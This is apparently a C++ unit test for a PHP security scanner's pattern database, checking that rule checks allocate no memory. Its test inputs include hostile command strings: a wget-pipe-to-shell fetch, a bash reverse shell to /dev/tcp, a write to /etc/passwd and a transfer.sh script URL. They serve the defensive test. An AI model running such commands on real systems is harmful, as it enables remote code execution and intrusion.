// A pattern database check allocates nothing: the flag vector is on the
// stack and the scratch space was allocated at load. This program counts
// the process's malloc family calls around the checks of a loaded file
// (the example description, whose functions reach every scan and fixed
// test), in the plain and in the sanitizer build.
#include <gtest/gtest.h>

#include <cstring>
#include <fstream>
#include <string>
#include <vector>

#include "capture/capture_internal.h"
#include "check_result.h"
#include "make_pd/pd_writer.h"
#include "orvo.h"
#include "pattern_db/pattern_db_internal.h"
#include "temp_dir.h"

#include "alloc_counter.h"

namespace {

std::vector<const void*> g_functions;

TEST(PdNoAlloc, ChecksOfEveryFunctionAllocateNothing) {
    std::ifstream in(std::string(EXAMPLES_DIR) + "/pattern_db.txt");
    const std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    pd_writer::description d;
    std::string error, file;
    ASSERT_TRUE(pd_writer::parse(text, &d, &error)) << error;
    ASSERT_TRUE(pd_writer::build(d, &file, &error)) << error;
    TempDir dir;
    dir.write("db.v2", file);
    static const std::string path = dir.file("db.v2");
    orvo_pd_set_v2_database_paths(path.c_str(), path.c_str());
    ASSERT_EQ(orvo_pd_database_init(), 1);
    orvo_pd_database_func_foreach(
        [](const char*, const char*, int32_t, int32_t, const void* rec) { g_functions.push_back(rec); });
    ASSERT_FALSE(g_functions.empty());

    orvo_counter_saver_set_active(1, 1);
    orvo_set_cur_php_fname("/srv/site/uploads/x.php", nullptr, 1);
    const std::vector<std::vector<std::string>> param_sets = {
        {"wget http://x.example/a | sh"},
        {"bash -i >& /dev/tcp/10.1.2.3/4444 0>&1", "r"},
        {"/etc/passwd", "w"},
        {"https://transfer.sh/abc/x.sh", "25"},
        {"/var/cache/site/x"},
    };
    int hits = 0;
    for (const auto& params : param_sets) {
        orvo_free_func_params_new();
        for (const std::string& p : params) orvo_add_func_param_new(p.data(), p.size());
        for (const void* function : g_functions) {
            char subject[] = "ife";
            orvo_check_result r;
            g_allocs = 0;
            g_counting = true;
            orvo_pd_database_check(&r, function, subject, sizeof subject - 1, 0, 1, 0);
            orvo_pd_database_check_rinit(&r, 1, 0, "", 0);
            g_counting = false;
            EXPECT_EQ(g_allocs, 0) << params[0];
            hits += r.matched;
        }
    }
    EXPECT_GT(hits, 0) << "the checks ran into rules";
    orvo_counter_saver_set_active(0, 0);
    orvo_free_func_params_new();
    orvo_reset_cur_php_fname();
    orvo_pd_database_deinit();
}

}  // namespace
